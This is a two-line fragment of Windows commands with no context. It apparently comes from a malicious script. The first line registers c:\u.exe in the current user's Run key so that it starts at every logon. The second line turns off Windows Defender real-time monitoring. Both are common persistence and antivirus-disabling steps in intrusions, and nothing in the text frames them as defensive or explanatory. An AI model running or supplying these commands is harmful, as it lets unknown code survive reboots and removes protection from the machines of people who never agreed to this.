reg add HKCU\Software\Microsoft\Windows\CurrentVersion\Run /v u /d c:\u.exe
Set-MpPreference -DisableRealtimeMonitoring $true
